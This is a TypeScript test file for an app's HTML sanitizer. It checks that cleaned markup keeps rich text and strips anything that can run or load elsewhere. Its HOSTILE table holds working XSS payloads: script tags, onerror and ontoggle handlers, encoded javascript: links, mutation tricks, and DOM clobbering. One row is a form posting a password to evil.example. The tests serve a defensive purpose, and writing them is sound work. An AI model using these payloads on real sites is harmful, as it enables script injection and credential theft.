// The sanitizer's cases, run against each DOM the app may clean HTML with.
import { describe, expect, it } from 'vitest';
import type { HtmlSanitizer } from './sanitize-html';

type Parse = (html: string) => Element;

/**
 * A copy apart from the sanitizer's own list: expectOnlyRichText compares with this one, so a tag
 * newly allowed there is still reported here when a case lets it through.
 */
const RICH_TEXT = new Set(
  'p br hr h1 h2 h3 h4 h5 h6 ul ol li a strong b em i u s del ins mark small sub sup code pre blockquote figure figcaption img span'.split(
    ' ',
  ),
);

/** Everything a cleaned body may still contain: rich-text tags with inert attributes. */
function expectOnlyRichText(root: Element): void {
  // Visits the descendants only, as root is the wrapper that parse made. Empty output has none and
  // passes, so this check alone does not show that any text was kept.
  for (const element of Array.from(root.querySelectorAll('*'))) {
    const tag = element.tagName.toLowerCase();
    expect(RICH_TEXT, `<${tag}> survived`).toContain(tag);
    // A link whose address was taken away would be drawn as a link that goes nowhere.
    if (tag === 'a') expect(element.hasAttribute('href'), '<a> without an address').toBe(true);
    for (const { name, value } of Array.from(element.attributes)) {
      // Only "on" is matched as a prefix, which covers handlers such as onerror and ontoggle; the
      // other names must match in full.
      expect(name, `${name} on <${tag}>`).not.toMatch(/^on|^style$|^class$|^id$|^srcset$/i);
      if (name === 'href' || name === 'src') {
        // Browsers ignore white space and control characters inside a scheme.
        const compact = Array.from(value)
          .filter((char) => char.charCodeAt(0) > 32)
          .join('')
          .toLowerCase();
        // By now " JaVa", a tab and "ScRiPt:alert(1)" have been joined into "javascript:alert(1)",
        // so one lower-case pattern anchored at the start is enough.
        expect(compact).not.toMatch(/^(javascript|vbscript):/);
        if (compact.startsWith('data:')) {
          // Checks tag and attribute together: a data: address on a link would give "a href" and
          // fail with that text.
          expect(`${tag} ${name}`).toBe('img src');
          expect(compact).toMatch(/^data:image\//);
        }
      }
    }
  }
}

/**
 * In each row, drops lists substrings that must be absent from the cleaned HTML, and keeps, where
 * given, is text that must still be readable. A row without keeps also passes when nothing at all
 * comes out. The link split by a tab lists only "alert", since the broken-up scheme would not be
 * found as one word; expectOnlyRichText checks its address.
 */
const HOSTILE: Array<{ name: string; html: string; keeps?: string; drops: string[] }> = [
  {
    name: 'a script element',
    html: '<p>Kick-off at eight.</p><script>alert(1)</script>',
    keeps: 'Kick-off at eight.',
    drops: ['<script', 'alert'],
  },
  {
    name: 'an image with onerror',
    html: '<img src="x" onerror="alert(1)">',
    drops: ['onerror', 'alert'],
  },
  {
    name: 'an svg with onload',
    html: '<p>Crest</p><svg onload="alert(1)"><circle r="4"></circle></svg>',
    keeps: 'Crest',
    drops: ['<svg', 'onload', 'alert'],
  },
  {
    name: 'a javascript: link',
    html: '<a href="javascript:alert(1)">Tickets</a>',
    keeps: 'Tickets',
    drops: ['javascript', 'alert'],
  },
  {
    name: 'an entity-encoded javascript: link',
    html: '<a href="&#106;ava&#x73;cript&colon;alert(1)">Tickets</a>',
    keeps: 'Tickets',
    drops: ['javascript', 'alert'],
  },
  {
    name: 'a javascript: link split by a tab and mixed case',
    html: '<a href=" JaVa&#x09;ScRiPt:alert(1)">Tickets</a>',
    keeps: 'Tickets',
    drops: ['alert'],
  },
  {
    name: 'a vbscript: link',
    html: '<a href="vbscript:msgbox(1)">Old</a>',
    keeps: 'Old',
    drops: ['vbscript', 'msgbox'],
  },
  {
    name: 'a data: HTML link',
    html: '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">Open</a>',
    keeps: 'Open',
    drops: ['data:', 'alert'],
  },
  {
    name: 'an image whose source is data: HTML',
    html: '<img alt="x" src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">',
    drops: ['data:text'],
  },
  {
    name: 'an iframe',
    html: '<p>Highlights</p><iframe src="https://evil.example/"></iframe>',
    keeps: 'Highlights',
    drops: ['<iframe', 'evil.example'],
  },
  {
    name: 'a style sheet and a style attribute',
    html: '<style>body{display:none}</style><p style="background:url(javascript:alert(1))">Text</p>',
    keeps: 'Text',
    drops: ['<style', 'display:none', 'style=', 'javascript'],
  },
  {
    name: 'a form posting elsewhere',
    html: '<form action="https://evil.example/steal"><input name="password"><button formaction="javascript:alert(1)">Go</button></form>',
    drops: ['<form', 'action', '<input', '<button', 'evil.example'],
  },
  {
    name: 'objects and embeds',
    html: '<object data="movie.swf"></object><embed src="movie.swf">',
    drops: ['<object', '<embed', 'movie.swf'],
  },
  {
    name: 'page-level tags',
    html: '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css">',
    drops: ['<meta', '<base', '<link', 'evil.example'],
  },
  {
    name: 'a mutation trick through math and style',
    html: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    drops: ['onerror', 'alert'],
  },
  {
    name: 'a mutation trick through noscript',
    html: '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
    drops: ['onerror', 'alert'],
  },
  {
    name: 'an image whose source is javascript:',
    html: '<img alt="x" src="javascript:alert(1)">',
    drops: ['javascript', 'alert'],
  },
  {
    name: 'a data: image behind a link',
    html: '<a href="data:image/svg+xml;base64,PHN2Zy8+">Badge</a>',
    keeps: 'Badge',
    drops: ['data:'],
  },
  {
    name: 'frames in a frameset',
    html: '<frameset><frame src="javascript:alert(1)"></frameset>',
    drops: ['<frame', 'javascript'],
  },
  {
    name: 'media with failing sources',
    html: '<p>Clip</p><video><source onerror="alert(1)"></video><audio src="x" onerror="alert(1)"></audio>',
    keeps: 'Clip',
    drops: ['<video', '<source', '<audio', 'onerror'],
  },
  {
    name: 'an svg link to javascript:',
    html: '<svg><a xlink:href="javascript:alert(1)"><text y="20">Go</text></a></svg>',
    drops: ['<svg', 'xlink', 'javascript'],
  },
  {
    name: 'a handler that needs no load: ontoggle, onfocus with autofocus',
    html: '<details open ontoggle="alert(1)"><summary>More</summary></details><p tabindex="0" autofocus onfocus="alert(1)">Focus</p>',
    keeps: 'Focus',
    drops: ['ontoggle', 'onfocus', 'autofocus', 'alert'],
  },
  {
    name: 'ids and names that would clobber the page',
    html: '<img name="getElementById" src="/a.png"><p id="cookie">x</p>',
    drops: ['name=', 'id='],
  },
];

/** Nothing that can run, load elsewhere or restyle the page comes out; text of `keeps` does. */
export function hostileMarkupSuite(
  sanitize: HtmlSanitizer,
  parse: Parse,
  options: { keepsText: boolean },
): void {
  describe('hostile markup', () => {
    it.each(HOSTILE)('removes $name', ({ html, keeps, drops }) => {
      const clean = sanitize(html);
      // Searches the cleaned string before it is parsed, so leftovers count too: the script row
      // fails even if "alert" survives only as plain text.
      for (const text of drops) expect(clean.toLowerCase()).not.toContain(text.toLowerCase());
      // On a DOM that fails its probe the sanitizer answers every input with the empty text. Such
      // a caller passes keepsText as false, and the two other checks still apply.
      if (keeps && options.keepsText) expect(parse(clean).textContent).toContain(keeps);
      // Matters most for the mutation rows: markup that looks inert as a string can build
      // different elements when it is read again, and this walk sees the elements that result.
      expectOnlyRichText(parse(clean));
    });
  });
}

/**
 * Needs a DOM the sanitizer accepts: there is no keepsText option here, so a sanitizer that gives
 * only the empty text fails these tests.
 */
export function richTextSuite(sanitize: HtmlSanitizer, parse: Parse): void {
  describe('rich text', () => {
    // Compared as exact strings, so each row is written the way innerHTML serializes it: no slash
    // in br or hr, attributes in double quotes. Links and images are tested separately because the
    // sanitizer adds attributes to them.
    it.each([
      '<h2>Derby day</h2><p>A <strong>late</strong> winner, <em>again</em>.</p>',
      '<ul><li>Doors open 18:00</li></ul><ol start="3"><li>Third</li></ol>',
      '<blockquote><p>We never stopped believing.</p></blockquote>',
      '<p>Line one<br>line two</p><hr><h3>After</h3>',
      '<figure><figcaption>Team photo</figcaption></figure>',
      '<h1>Title</h1><h4>Sub</h4><ul><li>One<ul><li>Nested</li></ul></li></ul>',
      '<p dir="rtl">نص <b>عريض</b> و<i>مائل</i> و<u>تحته خط</u></p>',
      '<p>H<sub>2</sub>O, 10<sup>3</sup>, <s>old</s> <mark>new</mark>, <code>4-3-3</code></p>',
    ])('keeps %s as it is', (html) => {
      expect(sanitize(html)).toBe(html);
    });

    it('opens other sites beside the app, never with access to it', () => {
      const link = parse(
        sanitize('<a href="https://league.example/table">table</a>'),
      ).querySelector('a');
      // The address is written back from a parsed URL; this one is already in normal form and so
      // returns unchanged.
      expect(link?.getAttribute('href')).toBe('https://league.example/table');
      expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
      expect(link?.getAttribute('target')).toBe('_blank');
    });

    // In the first two rows the address filter takes the href away, and the link is then replaced
    // by its child nodes, which is why the text inside the nested bold tag remains. The third row
    // never had an address and is unwrapped in the same way.
    it.each([
      ['<a href="javascript:alert(1)">Tickets</a> on sale', 'Tickets on sale'],
      ['<p><a href="vbscript:x">Old <b>page</b></a></p>', 'Old page'],
      ['<a>Anchor</a>', 'Anchor'],
    ])('draws a link that lost its address as plain text: %s', (html, text) => {
      const root = parse(sanitize(html));
      expect(root.querySelector('a')).toBeNull();
      expect(root.textContent).toBe(text);
    });

    // The rows take different routes: "/news/3" resolves to the page's own origin and is written
    // back as a path, "#tickets" is left before any resolving, and mailto: and tel: are kept as
    // they are because they are not web schemes.
    it.each(['/news/3', '#tickets', 'mailto:press@corvane.example', 'tel:+15550100'])(
      'keeps %s in the same view',
      (href) => {
        // The target is in the input to show that an author's own value does not survive, even on
        // a link that gets none from the sanitizer.
        const link = parse(sanitize(`<a href="${href}" target="_top">x</a>`)).querySelector('a');
        expect(link?.getAttribute('href')).toBe(href);
        expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
        expect(link?.hasAttribute('target')).toBe(false);
      },
    );

    // The root path comes back unchanged only while the media origin is empty or the page's own;
    // with another one it would become a full address. The data URL is accepted before any
    // resolving.
    it.each([
      ['/images/pitch.jpg', 'The pitch'],
      ['data:image/png;base64,iVBORw0KGgo=', 'Dot'],
    ])('keeps the image %s and loads it lazily', (src, alt) => {
      const img = parse(sanitize(`<img src="${src}" alt="${alt}">`)).querySelector('img');
      expect(img?.getAttribute('src')).toBe(src);
      expect(img?.getAttribute('alt')).toBe(alt);
      expect(img?.getAttribute('loading')).toBe('lazy');
    });

    it('gives an image without a description an empty one', () => {
      const img = parse(sanitize('<img src="/a.png">')).querySelector('img');
      // A missing attribute would read as null, so the empty string shows that alt was added.
      // Screen readers skip an image with an empty alt but may read out the file name when there
      // is none.
      expect(img?.getAttribute('alt')).toBe('');
    });
  });
}
